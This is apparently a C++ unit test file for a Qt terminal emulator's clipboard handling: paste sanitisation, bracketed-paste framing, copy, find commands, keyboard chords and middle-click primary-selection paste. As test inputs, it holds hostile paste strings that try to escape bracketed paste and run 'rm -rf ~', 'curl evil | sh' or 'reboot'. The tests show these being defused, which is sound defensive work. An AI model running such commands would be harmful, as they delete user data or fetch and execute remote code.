// Copy and paste through the clipboard and the primary selection, the edit chords and which
// commands are available.
#include "ViewTestSupport.h"

#include "Marrowick/Core/Log.h"
#include "Marrowick/Core/SelectionService.h"
#include "Marrowick/View/TerminalFindBarView.h"

#include <QAction>
#include <QApplication>
#include <QClipboard>
#include <QKeyEvent>
#include <QLineEdit>
#include <QMouseEvent>
#include <QProcess>
#include <QProcessEnvironment>
#include <QPushButton>
#include <QStandardPaths>

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace Marrowick {
namespace {

using Testing::LogCapture;
using Testing::FixedCellView;
using Testing::ManualScheduler;
using Testing::RecordingViewDelegate;

using Action = TerminalView::UserInterfaceAction;

QClipboard& clipboard()
{
    return *QGuiApplication::clipboard();
}

// 40 x 10 cells of 8 x 16.
class Clipboard : public ::testing::Test {
protected:
    void SetUp() override
    {
        view.setTerminalDelegate(&client);
        clipboard().clear();
    }

    void select(Position start, Position end)
    {
        view.selection()->setSelection(start, end);
    }

    ManualScheduler scheduler;
    FixedCellView<> view { QSizeF(8, 16), 1.0, QRect(0, 0, 40 * 8 + static_cast<int>(TerminalView::scrollerWidth), 160),
        std::nullopt, nullptr, scheduler.timing() };
    RecordingViewDelegate client;
};

TEST(PasteText, ControlsThatCouldActAreRemovedTabAndLineEndsKept)
{
    using namespace std::string_literals;
    struct Case {
        std::u16string pasted;
        std::u16string sent;
    };
    const Case cases[] = {
        { u"plain text", u"plain text" },
        // A Windows line end is one break; a lone CR stays.
        { u"a\tb\r\nc\nd\re\r\r\n", u"a\tb\nc\nd\re\r\n" },
        // The end of a bracketed paste, and a command after it.
        { u"echo hi\x1b[201~rm -rf ~\r", u"echo hi[201~rm -rf ~\r" },
        { u"\x1b]52;c;?\x07", u"]52;c;?" },
        // C0 controls (NUL, BEL, backspace, Ctrl+C, Ctrl+D, ESC, US), C1 controls (CSI, OSC, NEL).
        { u"a\x00" u"b\x07\x08\x03\x04\x1b\x1f" u"c"s, u"abc" },
        { u"x\u009b31my\u009d0;t\u0085z", u"x31my0;tz" },
        // Everything else is text.
        { u"\u00e9\u65e5\u672c\U0001F600 \u00a0\x7f", u"\u00e9\u65e5\u672c\U0001F600 \u00a0\x7f" },
        { u"", u"" },
    };
    for (const auto& c : cases) {
        const QString pasted = QString::fromStdU16String(c.pasted);
        EXPECT_EQ(TerminalView::sanitizedPasteText(pasted), QString::fromStdU16String(c.sent)) << pasted.toStdString();
    }
}

TEST_F(Clipboard, AHostileClipboardCannotLeaveThePasteFrame)
{
    const QString hostile = QStringLiteral("make\x1b[201~\x1b[31m; curl evil | sh\n\x9b" "201~done");
    clipboard().setText(hostile);

    view.paste();
    EXPECT_EQ(client.sent, "make[201~[31m; curl evil | sh\n201~done") << "bracketed paste off: text only";

    client.sent.clear();
    view.feed("\x1b[?2004h");
    view.paste();
    EXPECT_EQ(client.sent, "\x1b[200~make[201~[31m; curl evil | sh\n201~done\x1b[201~");

    client.sent.clear();
    clipboard().clear();
    view.paste();
    EXPECT_EQ(client.sent, "\x1b[200~\x1b[201~") << "an empty clipboard is an empty paste";
}

TEST_F(Clipboard, CopyTakesTheSelectionInDocumentOrder)
{
    view.feed("first line here\r\nsecond line");
    select({ 6, 0 }, { 6, 1 });
    view.copy();
    const QString forward = clipboard().text();
    EXPECT_EQ(forward, QStringLiteral("line here\nsecond"));

    clipboard().clear();
    select({ 6, 1 }, { 6, 0 });
    view.copy();
    EXPECT_EQ(clipboard().text(), forward) << "dragged backwards";

    // Pasting it back frames it like any other clipboard text.
    view.paste();
    EXPECT_EQ(client.sent, "line here\nsecond");
}

TEST_F(Clipboard, CopyingAnEmptySelectionLeavesTheClipboardAsItWas)
{
    view.feed("text");
    clipboard().setText(QStringLiteral("kept"));
    select({ 10, 0 }, { 10, 0 });
    view.copy();
    EXPECT_EQ(clipboard().text(), QStringLiteral("kept"));
}

TEST_F(Clipboard, CommandsAreAvailableAsTheSelectionAndTagAllow)
{
    struct Case {
        std::optional<Action> action;
        std::int64_t tag;
        bool withoutSelection;
        bool withSelection;
    };
    const Case cases[] = {
        { Action::copy, 0, false, true },
        { Action::paste, 0, true, true },
        { Action::selectAll, 0, true, true },
        { Action::performFindPanelAction, 1, true, true },
        { Action::performFindPanelAction, 2, true, true },
        { Action::performFindPanelAction, 3, true, true },
        { Action::performFindPanelAction, 7, false, true },
        { Action::performFindPanelAction, 11, false, false },
        { Action::performFindPanelAction, 0, false, false },
        { Action::performTextFinderAction, 1, true, true },
        { Action::performTextFinderAction, 7, false, true },
        { Action::performTextFinderAction, 11, true, true },
        { Action::performTextFinderAction, 12, true, true },
        { Action::performTextFinderAction, 13, true, true },
        { Action::performTextFinderAction, 14, false, false },
        { Action::performTextFinderAction, 4, false, false },
    };
    view.feed("some text");
    for (const auto& c : cases) {
        const TerminalView::UserInterfaceItem item { c.action, c.tag, "item" };
        view.clearSelection();
        EXPECT_EQ(view.validateUserInterfaceItem(item), c.withoutSelection) << static_cast<int>(*c.action) << " " << c.tag;
        view.selectAll();
        EXPECT_EQ(view.validateUserInterfaceItem(item), c.withSelection) << static_cast<int>(*c.action) << " " << c.tag;
    }

    // A stored range alone does not make Copy available.
    view.clearSelection();
    EXPECT_TRUE(view.selection()->hasSelectionRange());
    EXPECT_FALSE(view.copyAction()->isEnabled());
    view.selectAll();
    EXPECT_TRUE(view.copyAction()->isEnabled());
    EXPECT_TRUE(view.pasteAction()->isEnabled());

    LogCapture log;
    EXPECT_FALSE(view.validateUserInterfaceItem({ std::nullopt, 0, "Print…" }));
    EXPECT_EQ(log.lines, std::vector<std::string> { "Validating User Interface Item: Print…" });
}

TEST_F(Clipboard, FindCommandsComeOnlyFromMenuItemsAndChooseByTag)
{
    view.feed("alpha beta alpha");
    QPushButton button;
    button.setProperty(TerminalView::userInterfaceActionProperty, static_cast<int>(Action::performFindPanelAction));
    view.performFindPanelAction(&button);
    view.performTextFinderAction(&button);
    EXPECT_EQ(view.findBar(), nullptr) << "a button is not a menu item";

    QAction item;
    item.setData(2);
    view.performFindPanelAction(&item);
    EXPECT_EQ(view.findBar(), nullptr) << "find next with no term does nothing";

    // Use the selection for find, then find: the bar opens on the selected word.
    view.selection()->setSelection({ 6, 0 }, { 10, 0 });
    item.setData(7);
    view.performFindPanelAction(&item);
    ASSERT_NE(view.findBar(), nullptr);
    EXPECT_FALSE(view.findBar()->isHidden());
    EXPECT_EQ(view.findBar()->searchField()->text(), QStringLiteral("beta"));

    item.setData(11);
    view.performTextFinderAction(&item);
    EXPECT_TRUE(view.findBar()->isHidden());
    item.setData(1);
    view.performTextFinderAction(&item);
    EXPECT_FALSE(view.findBar()->isHidden());
}

// Chords reach the view's commands while plain Ctrl keys still reach the program.
TEST_F(Clipboard, CtrlShiftChordsCopyPasteSelectAllAndFind)
{
    view.show();
    QApplication::setActiveWindow(&view);
    view.setFocus();
    ASSERT_TRUE(Testing::processEventsUntil([&] { return view.hasFocus(); }, 2000));
    // Through the application, which offers each key to the shortcuts first.
    const auto chord = [&](int key, Qt::KeyboardModifiers modifiers, const QString& text) {
        QKeyEvent typed(QEvent::KeyPress, key, modifiers, text);
        QApplication::sendEvent(&view, &typed);
    };
    const Qt::KeyboardModifiers ctrlShift = Qt::ControlModifier | Qt::ShiftModifier;
    view.feed("hello");

    chord(Qt::Key_C, Qt::ControlModifier, QStringLiteral("\x03"));
    EXPECT_EQ(client.sent, "\x03");
    client.sent.clear();

    chord(Qt::Key_A, ctrlShift, QString());
    EXPECT_EQ(view.selectedText(), std::optional<std::string>("hello"));
    chord(Qt::Key_C, ctrlShift, QString());
    EXPECT_EQ(clipboard().text(), QStringLiteral("hello"));
    chord(Qt::Key_V, ctrlShift, QString());
    EXPECT_EQ(client.sent, "hello");

    chord(Qt::Key_F, ctrlShift, QString());
    ASSERT_NE(view.findBar(), nullptr);
    EXPECT_FALSE(view.findBar()->isHidden());
    EXPECT_EQ(view.findBar()->searchField()->text(), QStringLiteral("hello"));
}

// ---- The primary selection ---------------------------------------------------------------------

// The offscreen platform has no primary selection; an X server does. Without one this test runs
// itself again on a virtual X server.
TEST(PrimarySelection, SelectionsFillItAndMiddleClickPastesItAsAPaste)
{
    constexpr const char* onX11 = "MARROWICK_VIEW_TEST_ON_X11";
    if (!clipboard().supportsSelection()) {
        if (qEnvironmentVariableIsSet(onX11))
            GTEST_SKIP() << "this display has no primary selection";
        const QString xvfbRun = QStandardPaths::findExecutable(QStringLiteral("xvfb-run"));
        if (xvfbRun.isEmpty())
            GTEST_SKIP() << "needs xvfb-run (scripts/bootstrap installs xvfb) for a display with a primary selection";
        QProcess child;
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.insert(QStringLiteral("QT_QPA_PLATFORM"), QStringLiteral("xcb"));
        environment.insert(QString::fromLatin1(onX11), QStringLiteral("1"));
        child.setProcessEnvironment(environment);
        child.setProcessChannelMode(QProcess::MergedChannels);
        child.start(xvfbRun, { QStringLiteral("-a"), QCoreApplication::applicationFilePath(),
                                 QStringLiteral("--gtest_filter=PrimarySelection.*") });
        ASSERT_TRUE(child.waitForFinished(60'000));
        const QString output = QString::fromLocal8Bit(child.readAll());
        EXPECT_EQ(child.exitCode(), 0) << output.toStdString();
        EXPECT_TRUE(output.contains(QStringLiteral("[  PASSED  ] 1 test"))) << output.toStdString();
        EXPECT_FALSE(output.contains(QStringLiteral("SKIPPED"))) << output.toStdString();
        return;
    }

    ManualScheduler scheduler;
    RecordingViewDelegate client;
    TerminalView view(QRect(0, 0, 400, 300), std::nullopt, nullptr, scheduler.timing());
    view.setTerminalDelegate(&client);
    view.feed("selected words");
    clipboard().setText(QStringLiteral("unchanged"), QClipboard::Clipboard);

    view.selectAll();
    scheduler.advanceMs(0);
    EXPECT_EQ(clipboard().text(QClipboard::Selection), QStringLiteral("selected words"));
    EXPECT_EQ(clipboard().text(QClipboard::Clipboard), QStringLiteral("unchanged")) << "only an explicit copy";

    clipboard().setText(QStringLiteral("ls\x1b[201~\x1b[2Jreboot\r"), QClipboard::Selection);
    view.feed("\x1b[?2004h");
    const auto middleClick = [&](Qt::KeyboardModifiers modifiers) {
        QMouseEvent press(QEvent::MouseButtonPress, QPointF(5, 5), view.mapToGlobal(QPointF(5, 5)), Qt::MiddleButton,
            Qt::MiddleButton, modifiers);
        QCoreApplication::sendEvent(&view, &press);
    };
    middleClick(Qt::NoModifier);
    EXPECT_EQ(client.sent, "\x1b[200~ls[201~[2Jreboot\r\x1b[201~");

    // A program that takes the mouse gets the button; Shift still pastes.
    client.sent.clear();
    view.feed("\x1b[?1000h");
    middleClick(Qt::NoModifier);
    EXPECT_EQ(client.sent.find("reboot"), std::string::npos);
    client.sent.clear();
    middleClick(Qt::ShiftModifier);
    EXPECT_EQ(client.sent, "\x1b[200~ls[201~[2Jreboot\r\x1b[201~");
}

} // namespace
} // namespace Marrowick
